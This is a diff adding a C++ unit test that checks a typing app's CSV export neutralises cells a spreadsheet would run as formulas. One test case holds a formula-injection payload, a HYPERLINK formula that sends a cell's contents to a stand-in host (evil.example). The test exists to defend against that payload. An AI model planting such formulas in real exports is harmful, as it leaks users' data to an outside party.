@@ -365,3 +365,36 @@ TEST(ResultProgress, ReadRecordShowsTheRatesOfTheTyping)
     EXPECT_EQ(TryErrorRate(old), 0.0);
     EXPECT_EQ(TryTypingSpeed(old), 0.0);
 }
+
+// Cells a spreadsheet would run get an apostrophe in front; numbers the export writes as numbers
+// stay numbers.
+TEST(ResultProgress, CsvCellsThatWouldRunAreNeutralised)
+{
+    const struct
+    {
+        const char* text;
+        const char* field;
+        const char* number;
+    } cases[] = {
+        {"anna", "anna", "anna"},
+        {"=HYPERLINK(\"http://evil.example/?\"&A2;\"Details\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A2;\"\"Details\"\")\"", nullptr},
+        {"+1+2", "'+1+2", "'+1+2"},
+        {"-2+3", "'-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1", "'\t=1", "'\t=1"},
+        {"\r=1", "\"'\r=1\"", "\"'\r=1\""},
+        {"a=1", "a=1", "a=1"},
+        {"-3", "'-3", "-3"},
+        {"-3,5", "'-3,5", "-3,5"},
+        {"128,0", "128,0", "128,0"},
+        {"-", "'-", "'-"},
+        {"-,5", "'-,5", "'-,5"},
+        {"", "", ""},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(CsvField(c.text), c.field) << c.text;
+        if (c.number)
+            EXPECT_EQ(CsvNumberField(c.text), c.number) << c.text;
+    }
+}
